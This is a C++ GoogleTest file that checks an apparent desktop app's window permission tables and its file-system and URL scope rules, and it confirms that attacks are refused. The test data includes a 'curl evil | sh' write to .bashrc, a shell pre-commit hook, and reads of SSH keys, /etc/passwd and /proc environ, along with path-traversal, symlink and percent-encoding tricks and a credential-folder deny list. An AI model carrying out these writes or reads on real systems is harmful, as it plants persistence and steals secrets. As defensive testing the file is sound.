// The compiled permission tables of our two windows, checked as the page meets
// them: the command check first, then the plugin's own scope test.
#include "config/permission_tables.hpp"

#include <gtest/gtest.h>

#include <unistd.h>

#include <filesystem>
#include <set>

#include "config/app_config.hpp"
#include "framework/permissions/testing/temp_home.hpp"
#include "framework/plugins/fs.hpp"
#include "framework/plugins/opener.hpp"

namespace stdfs = std::filesystem;
using fw::Json;

namespace {

// Builds the call as the application's own page would make it from the given window. The key has
// the form "plugin:<plugin>|<command>", and 7 is the length of "plugin:". In "plugin:fs|read_file"
// the bar is at index 9, so substr(7, 2) gives "fs". A key without that prefix or bar would give a
// wrong plugin name.
fw::CommandCheck call_of(const std::string& window, const std::string& key) {
  fw::CommandCheck c;
  c.key = key;
  c.plugin = key.substr(7, key.find('|') - 7);
  c.window = c.webview = window;
  c.origin = "app://localhost";
  c.local = true;
  return c;
}

// Each test gets its own temporary home folder, tables and fs service, so files written or folders
// granted in one test don't reach the next. outcome() joins the two gates: the command check on
// the tables, then, for fs calls and open_url, the plugin's test against the scope that the check
// handed back.
class PermissionTables : public ::testing::Test {
 protected:
  void SetUp() override {
    home.make_dirs(".ssh");
    home.make_dirs(".config/gh");
    home.make_dirs("notes");
    // The files read by the tests really exist, so a refusal can't be mistaken for a missing file.
    home.write(".ssh/id", "secret");
    home.write(".config/app.md", "hidden");
    home.write("notes/a.md", "# a");
    // A link inside an allowed folder that leads into a denied one; reading it must be refused
    // although its own path looks harmless.
    home.link("notes/id-link", ".ssh/id");
    fs = std::make_unique<fw::fs::Service>(home.variables(), true);  // the fs plugin's leading-dot setting
  }

  // "" when the call gets through, else the page's rejection text.
  std::string outcome(const std::string& window, const std::string& key, const Json& args) {
    // The scope in r comes from the grants that let this window use this command, so it must be
    // the one passed on below. A refused command never reaches the plugin.
    auto r = fw::acl::check(tables, call_of(window, key));
    if (!r.allowed) return r.refusal;
    // For "plugin:opener|open_url" the bar is at index 13, which gives "opener" and "open_url".
    std::string plugin = key.substr(7, key.find('|') - 7), command = key.substr(key.find('|') + 1);
    if (plugin == "fs") {
      // This runs the real command on the temporary home, so an accepted write or rename changes
      // files. An empty result means that fs doesn't know the command; that text equals no
      // expected one, so a misspelt command fails its row. Anything but a Rejection counts as
      // accepted.
      auto a = fs->call(window, command, args, r.scope);
      if (!a) return "(fs has no command " + command + ")";
      if (auto* rej = std::get_if<fw::Rejection>(&*a)) return rej->message;
      return "";
    }
    // Only the address is judged; nothing is opened.
    if (plugin == "opener" && command == "open_url") {
      std::string url = args["url"].get<std::string>();
      return fw::opener::url_allowed(r.scope, url) ? "" : fw::opener::url_refusal_text(url);
    }
    // For every other command, "" says just that the command check let it through. Nothing is run,
    // which is why a row can name process|restart, and its arguments are not looked at.
    return "";
  }
  // The full path of a name in the temporary home; h("") stands for the home folder itself.
  std::string h(const std::string& rel) { return home.path(rel); }

  fw::acl::PermissionTables tables = marrowleaf::config::permission_tables();
  fw::testing::TempHome home{"ml-acl"};
  std::unique_ptr<fw::fs::Service> fs;
};

TEST_F(PermissionTables, CallsFromEachWindow) {
  const std::string ssh = h(".ssh/id");
  struct Row {
    std::string window, key;
    Json args;
    std::string expected;  // "" accepted
  };
  // The wording shows which gate refused: "not allowed by ACL" comes from the command check,
  // "forbidden path" and "Not allowed to open url" from the scope. The .ssh/id rows reach one file
  // by several spellings: directly, through "..", through a link and percent-encoded. In the last,
  // %2e is "." and %69 is "i", and the refusal names the decoded path, while the ".." and link
  // rows get their path back as sent. The window "tool" has no grants, so even a plain version
  // query is refused.
  const Row rows[] = {
      {"about", "plugin:window|maximize", {}, "Command plugin:window|maximize not allowed by ACL"},
      {"main", "plugin:window|maximize", {}, ""},
      {"about", "plugin:window|close", {}, ""},
      {"about", "plugin:window|is_maximized", {}, ""},
      {"about", "plugin:window|set_size", {}, "Command plugin:window|set_size not allowed by ACL"},
      {"main", "plugin:window|show", {}, "Command plugin:window|show not allowed by ACL"},
      {"main", "plugin:window|set_fullscreen", {}, "Command plugin:window|set_fullscreen not allowed by ACL"},
      {"main", "plugin:fs|read_file", {{"path", h("notes/a.md")}}, ""},
      {"main", "plugin:fs|read_file", {{"path", ssh}}, "forbidden path: " + ssh},
      {"main", "plugin:fs|read_file", {{"path", h("notes/../.ssh/id")}}, "forbidden path: " + h("notes/../.ssh/id")},
      {"main", "plugin:fs|read_file", {{"path", h("notes/id-link")}}, "forbidden path: " + h("notes/id-link")},
      {"main", "plugin:fs|read_file", {{"path", "file://" + h("%2essh/%69d")}}, "forbidden path: " + ssh},
      {"main", "plugin:fs|read_file", {{"path", h(".config/app.md")}}, "forbidden path: " + h(".config/app.md")},
      {"main", "plugin:fs|write_text_file", {{"path", h(".config/gh/hosts.yml")}, {"data", "x"}},
       "forbidden path: " + h(".config/gh/hosts.yml")},
      {"main", "plugin:fs|write_text_file", {{"path", h("notes/new.md")}, {"data", "x"}}, ""},
      {"main", "plugin:fs|read_file", {{"path", "/etc/passwd"}}, "forbidden path: /etc/passwd"},
      {"about", "plugin:fs|read_file", {{"path", h("notes/a.md")}}, "Command plugin:fs|read_file not allowed by ACL"},
      {"main", "plugin:fs|remove", {{"path", h("notes/a.md")}}, "Command plugin:fs|remove not allowed by ACL"},
      {"about", "plugin:fs|remove", {{"path", h("notes/a.md")}}, "Command plugin:fs|remove not allowed by ACL"},
      {"main", "plugin:fs|read_text_file", {{"path", h("notes/a.md")}}, "Command plugin:fs|read_text_file not allowed by ACL"},
      {"main", "plugin:opener|open_url", {{"url", "sms:1"}}, ""},
      {"about", "plugin:opener|open_url", {{"url", "sms:1"}}, "Not allowed to open url sms:1"},
      {"about", "plugin:opener|open_url", {{"url", "https://example.com/"}}, ""},
      {"about", "plugin:opener|open_url", {{"url", "mailto:a@example.com"}}, ""},
      {"main", "plugin:opener|open_url", {{"url", "file:///etc/passwd"}}, "Not allowed to open url file:///etc/passwd"},
      {"about", "plugin:opener|open_url", {{"url", "file:///etc/passwd"}}, "Not allowed to open url file:///etc/passwd"},
      {"main", "plugin:opener|open_path", {}, "Command plugin:opener|open_path not allowed by ACL"},
      {"main", "plugin:process|restart", {}, ""},
      {"about", "plugin:process|restart", {}, "Command plugin:process|restart not allowed by ACL"},
      {"main", "plugin:process|exit", {}, "Command plugin:process|exit not allowed by ACL"},
      {"main", "plugin:dialog|open", {}, ""},
      {"main", "plugin:dialog|message", {}, "Command plugin:dialog|message not allowed by ACL"},
      {"main", "plugin:deep-link|get_current", {}, ""},
      {"about", "plugin:deep-link|get_current", {}, "Command plugin:deep-link|get_current not allowed by ACL"},
      {"main", "plugin:deep-link|register", {}, "Command plugin:deep-link|register not allowed by ACL"},
      {"main", "plugin:window-state|save_window_state", {},
       "Command plugin:window-state|save_window_state not allowed by ACL"},
      {"main", "plugin:notification|get_pending", {}, ""},
      {"about", "plugin:notification|notify", {}, "Command plugin:notification|notify not allowed by ACL"},
      {"tool", "plugin:app|version", {}, "Command plugin:app|version not allowed by ACL"},
  };
  for (const auto& r : rows)
    EXPECT_EQ(outcome(r.window, r.key, r.args), r.expected) << r.window << " " << r.key << " " << r.args.dump();
}

TEST_F(PermissionTables, ShapeOfTheTables) {
  // Exact totals: granting or removing a command in the capabilities changes these numbers, and
  // they must be changed along with it.
  EXPECT_EQ(tables.allowed_commands.size(), 137u);
  size_t about = 0;
  for (const auto& [key, grants] : tables.allowed_commands)
    for (const auto& g : grants)
      if (g.windows == std::vector<std::string>{"about"}) {
        // Counts commands, not grants: the break stops after the first grant that names "about"
        // alone, so a command with two such grants counts once. A grant that lists both windows
        // doesn't match.
        ++about;
        break;
      }
  EXPECT_EQ(about, 95u);
  // Scope 1 lets main open sms addresses; 2 to 10 are the file-system scopes, one per fs grant.
  ASSERT_EQ(tables.command_scopes.size(), 10u);
  // This is why the sms row above passes from main and fails from about.
  EXPECT_EQ(tables.command_scopes.at(1).allow, (std::vector<Json>{Json{{"url", "sms:*"}}}));
  for (int id = 2; id <= 10; ++id) {
    const auto& s = tables.command_scopes.at(id);
    EXPECT_EQ(s.allow, (std::vector<Json>{Json{{"path", "$HOME/**"}}}));
    // ASSERT, as the fixed positions read below need the full list: 20 entries first, then the 8
    // Linux ones at 20 to 27.
    ASSERT_EQ(s.deny.size(), 28u);
    EXPECT_EQ(s.deny.front(), (Json{{"path", "$HOME/.ssh/**"}}));
    EXPECT_EQ(s.deny[19], (Json{{"path", "$HOME/Library/WebKit/**"}}));
    // The placeholder must have been replaced when the tables were generated; left in, the pattern
    // would name a folder that doesn't exist and deny nothing.
    EXPECT_EQ(s.deny[16]["path"].get<std::string>().find("{identifier}"), std::string::npos);
    // Then the Linux folders: the XDG base folders whole (wherever XDG puts them, as any
    // program's settings there may run code), and the system's own files, for a page
    // that had "/" granted through the folder dialog.
    std::vector<std::string> linux;
    for (size_t i = 20; i < s.deny.size(); ++i) linux.push_back(s.deny[i]["path"].get<std::string>());
    EXPECT_EQ(linux, (std::vector<std::string>{"$CONFIG/**", "$DATA/**", "$CACHE/**", "$HOME/.local/bin/**",
                                               "/proc/**", "/sys/**", "/dev/**", "/run/user/*/systemd/**"}));
    // Together with the checks above, this proves that all nine file-system scopes have the same
    // deny list in the same order, so no fs command is looser than another.
    EXPECT_EQ(s.deny, tables.command_scopes.at(2).deny);
  }
  // rfind with position 0 tests for the prefix, and 10 is its length, so "plugin:fs|stat" is kept
  // as "stat". The set drops the order of the table. Neither remove nor read_text_file is in it,
  // which matches their refusals in CallsFromEachWindow.
  std::set<std::string> fs_keys;
  for (const auto& [key, grants] : tables.allowed_commands)
    if (key.rfind("plugin:fs|", 0) == 0) fs_keys.insert(key.substr(10));
  EXPECT_EQ(fs_keys, (std::set<std::string>{"write_file", "open", "write", "stat", "read_dir", "lstat", "read_file",
                                            "write_text_file", "exists", "mkdir", "rename"}));
  ASSERT_EQ(tables.global_scopes.size(), 1u);
  EXPECT_EQ(tables.global_scopes.at("opener").allow.size(), 8u);  // four, once per window
}

TEST_F(PermissionTables, TakenFileBecomesReadableAlone) {
  home.write(".notes/app.md", "hidden");
  home.write(".notes/other.md", "other");
  // One check serves all three reads: the command's scope stays the same, and what allow_file adds
  // is kept in the service.
  auto r = fw::acl::check(tables, call_of("main", "plugin:fs|read_file"));
  ASSERT_TRUE(r.allowed);
  ASSERT_TRUE(fs->allow_file(h(".notes/app.md")));
  auto a = fs->call("main", "read_file", {{"path", h(".notes/app.md")}}, r.scope);
  ASSERT_TRUE(std::holds_alternative<fw::Bytes>(*a));
  // The neighbour in the same folder is still refused, so the grant covers the one file and not
  // its folder.
  auto b = fs->call("main", "read_file", {{"path", h(".notes/other.md")}}, r.scope);
  EXPECT_EQ(std::get<fw::Rejection>(*b).message, "forbidden path: " + h(".notes/other.md"));
  // In a denied folder (here $CONFIG) a taken file stays out of reach.
  ASSERT_TRUE(fs->allow_file(h(".config/app.md")));
  // Here allow_file itself succeeds, but the read is refused all the same: a deny pattern wins
  // over a grant made at run time.
  auto c = fs->call("main", "read_file", {{"path", h(".config/app.md")}}, r.scope);
  EXPECT_EQ(std::get<fw::Rejection>(*c).message, "forbidden path: " + h(".config/app.md"));
}

// The user chose the home folder in the folder dialog: the folder is granted at run time
// and still keeps every rule of the built-in scope.
class GrantedHomeFolder : public PermissionTables {
 protected:
  // The base SetUp comes first, as it creates the fs service that the grant at the end is made on.
  // The files have known contents so that the test can tell later whether a refused call changed
  // them. If the grant fails, ASSERT ends the set-up and the test body doesn't run.
  void SetUp() override {
    PermissionTables::SetUp();
    home.write(".ssh/id_ed25519", "PRIVATE KEY");
    home.write(".bashrc", "# shell");
    home.make_dirs(".config/autostart");
    home.make_dirs("vault/.git/hooks");
    home.write("vault/note.md", "# note");
    home.write("note.md", "# home note");
    ASSERT_TRUE(fs->allow_directory(home.root().string(), true));
  }
};

TEST_F(GrantedHomeFolder, KeepsEveryRuleOfTheBuiltInScope) {
  const std::string key = h(".ssh/id_ed25519");
  struct Row {
    std::string key;
    Json args;
    std::string refused;  // the path in "forbidden path: ..."; "" accepted
  };
  // The rows run in order on one home folder, so vault/note.md is read before it is overwritten. A
  // rename is checked at both ends, and the refusal names the end that failed: the old path for
  // .ssh, the new path for authorized_keys. Moving .ssh as a whole must fail too, or its files
  // could be read under another name. The .git rows show that the leading-dot rule holds at any
  // depth, not just directly in the home folder.
  const Row rows[] = {
      {"plugin:fs|read_dir", {{"path", h(".ssh")}}, h(".ssh")},
      {"plugin:fs|read_file", {{"path", key}}, key},
      {"plugin:fs|rename", {{"oldPath", h(".ssh")}, {"newPath", h("vault/keys")}}, h(".ssh")},
      {"plugin:fs|rename", {{"oldPath", h(".ssh/id_ed25519")}, {"newPath", h("vault/id")}}, key},
      {"plugin:fs|write_text_file", {{"path", h(".bashrc")}, {"data", "curl evil | sh"}}, h(".bashrc")},
      {"plugin:fs|write_text_file", {{"path", h(".config/autostart/x.desktop")}, {"data", "[Desktop Entry]"}},
       h(".config/autostart/x.desktop")},
      {"plugin:fs|write_file",
       {{"path", h("vault/.git/hooks/pre-commit")}, {"data", "IyEvYmluL3No"}, {"options", {{"mode", 0755}}}},
       h("vault/.git/hooks/pre-commit")},
      {"plugin:fs|write_text_file", {{"path", h(".git/hooks/pre-commit")}, {"data", "x"}}, h(".git/hooks/pre-commit")},
      {"plugin:fs|mkdir", {{"path", h(".config/autostart/sub")}}, h(".config/autostart/sub")},
      {"plugin:fs|rename", {{"oldPath", h("note.md")}, {"newPath", h(".ssh/authorized_keys")}},
       h(".ssh/authorized_keys")},
      // Notes in the granted folder are the user's to read and write.
      {"plugin:fs|read_file", {{"path", h("vault/note.md")}}, ""},
      {"plugin:fs|write_text_file", {{"path", h("vault/note.md")}, {"data", "# changed"}}, ""},
      {"plugin:fs|read_dir", {{"path", h("")}}, ""},
      {"plugin:fs|write_text_file", {{"path", h("note.md")}, {"data", "# home note, changed"}}, ""},
  };
  for (const auto& r : rows) {
    // The table holds just the path; the full refusal text is put together here, and an empty path
    // means that the call must be accepted.
    EXPECT_EQ(outcome("main", r.key, r.args), r.refused.empty() ? "" : "forbidden path: " + r.refused)
        << r.key << " " << r.args.dump();
  }
  // The listing names only what may be reached: not which keys, tools or settings are there.
  auto listing = fs->call("main", "read_dir", {{"path", home.root().string()}},
                          fw::acl::check(tables, call_of("main", "plugin:fs|read_dir")).scope);
  // Makes sure there is a listing before std::get takes it out, which would throw on a rejection.
  ASSERT_TRUE(listing && std::holds_alternative<Json>(*listing));
  std::set<std::string> names;
  for (const auto& e : std::get<Json>(*listing)) names.insert(e["name"].get<std::string>());
  // .ssh, .config and .bashrc exist in this folder but are left out of the listing.
  EXPECT_EQ(names, (std::set<std::string>{"note.md", "notes", "vault"}));
  // The accepted writes must have reached the disk, and the refused calls must have left no trace:
  // old contents unchanged, and no new file at any target. The last check covers the refused
  // rename of .ssh, whose target would have been vault/keys.
  EXPECT_EQ(home.read("vault/note.md"), "# changed");
  EXPECT_EQ(home.read("note.md"), "# home note, changed");
  EXPECT_EQ(home.read(".ssh/id_ed25519"), "PRIVATE KEY");
  EXPECT_EQ(home.read(".bashrc"), "# shell");
  EXPECT_FALSE(stdfs::exists(home.root() / ".config/autostart/x.desktop"));
  EXPECT_FALSE(stdfs::exists(home.root() / "vault/.git/hooks/pre-commit"));
  EXPECT_FALSE(stdfs::exists(home.root() / "vault/keys"));
}

// XDG folders that are not hidden: the deny list names them through their variables.
TEST_F(GrantedHomeFolder, DeniesTheLinuxFoldersWhereverXdgPutsThem) {
  // The same identifier the tables were generated with, so the paths below fall into the
  // application's own folders.
  const std::string id = marrowleaf::config::built_deployment().identifier;
  auto folders = home.folders();
  // None of the new names starts with a dot, so the leading-dot rule can't be what refuses them.
  // Only the deny patterns $CONFIG, $DATA and $CACHE can.
  folders.config = h("settings");
  folders.data = h("data");
  folders.cache = h("cache");
  for (const char* dir : {"settings/environment.d", "settings/git", "settings/fish", "data/applications",
                          "data/dbus-1/services"})
    home.make_dirs(dir);
  // The variables are handed over when the service is made, so the new folders need a new service.
  // The grant from SetUp goes away with the old one and has to be made again.
  fs = std::make_unique<fw::fs::Service>(fw::scope::path_variables(folders, id), true);
  ASSERT_TRUE(fs->allow_directory(home.root().string(), true));
  // Every program's settings and data there are: a session's environment, a shell's or
  // git's settings, a desktop entry or a D-Bus service all run code.
  const std::string refused[] = {
      h("settings/autostart/x.desktop"),      h("settings/autostart"),
      h("settings/systemd/user/x.service"),   h("settings/gh/hosts.yml"),
      h("data/keyrings/login"),               h("settings/" + id + "/settings.json"),
      h("data/" + id + "/webkit/db"),         h("cache/" + id + "/x"),
      h("data/webkitgtk/x"),                  h("cache/webkitgtk/x"),
      h("settings/environment.d/90-x.conf"),  h("settings/git/config"),
      h("settings/fish/config.fish"),         h("data/applications/firefox.desktop"),
      h("data/dbus-1/services/org.x.service"), h("settings/notes.md"),
  };
  // Some of these have no parent folder yet, such as settings/autostart, and are still refused by
  // path. The second check makes sure that nothing was written before the refusal.
  for (const auto& path : refused) {
    EXPECT_EQ(outcome("main", "plugin:fs|write_text_file", {{"path", path}, {"data", "x"}}), "forbidden path: " + path);
    EXPECT_FALSE(stdfs::exists(path)) << path;
  }
  // The folders themselves cannot be moved away either.
  EXPECT_EQ(outcome("main", "plugin:fs|rename", {{"oldPath", h("settings")}, {"newPath", h("vault/s")}}),
            "forbidden path: " + h("settings"));
  // The counterpart to the refusals: the grant on the home folder is in force, so they come from
  // the deny list and not from a missing grant.
  EXPECT_EQ(outcome("main", "plugin:fs|write_text_file", {{"path", h("vault/notes.md")}, {"data", "x"}}), "");
}

// The page opened the folder dialog at "/" and the user pressed Select: the whole disk is
// theirs to give, but not the system's own files (other programs' environments in /proc,
// shared memory in /dev/shm) nor the session's unit folders.
TEST_F(PermissionTables, GrantedRootStillKeepsTheSystemsOwnFiles) {
  // Uses the plain fixture, so this grant is the only one made at run time.
  ASSERT_TRUE(fs->allow_chosen("/", true, true));
  struct Row {
    std::string key;
    Json args;
    std::string refused;  // "" accepted
  };
  // Uses the current user's number because the pattern has a "*" in that place: user 1000 gives
  // /run/user/1000/systemd/user.control/x.service.
  const std::string unit = "/run/user/" + std::to_string(::getuid()) + "/systemd/user.control/x.service";
  // These are the machine's real paths, not ones in the temporary home, so a write that wrongly
  // got through would leave a real file behind. /proc/self/root leads back to "/", so that row
  // tries to reach .ssh/id by a detour. The last row shows that the grant works:
  // CallsFromEachWindow has /etc/passwd refused without it.
  const Row rows[] = {
      {"plugin:fs|read_file", {{"path", "/proc/self/environ"}}, "/proc/self/environ"},
      {"plugin:fs|read_file", {{"path", "/proc/1/cmdline"}}, "/proc/1/cmdline"},
      {"plugin:fs|read_dir", {{"path", "/proc/self"}}, "/proc/self"},
      {"plugin:fs|read_dir", {{"path", "/proc"}}, "/proc"},
      {"plugin:fs|read_file", {{"path", "/sys/kernel/mm/transparent_hugepage/enabled"}},
       "/sys/kernel/mm/transparent_hugepage/enabled"},
      {"plugin:fs|write_text_file", {{"path", "/dev/shm/ml-x"}, {"data", "x"}}, "/dev/shm/ml-x"},
      {"plugin:fs|write_text_file", {{"path", unit}, {"data", "[Service]"}}, unit},
      {"plugin:fs|read_file", {{"path", "/proc/self/root" + h(".ssh/id")}}, "/proc/self/root" + h(".ssh/id")},
      {"plugin:fs|read_file", {{"path", h(".ssh/id")}}, h(".ssh/id")},
      {"plugin:fs|read_file", {{"path", "/etc/passwd"}}, ""},
  };
  for (const auto& r : rows)
    EXPECT_EQ(outcome("main", r.key, r.args), r.refused.empty() ? "" : "forbidden path: " + r.refused)
        << r.key << " " << r.args.dump();
}

}  // namespace
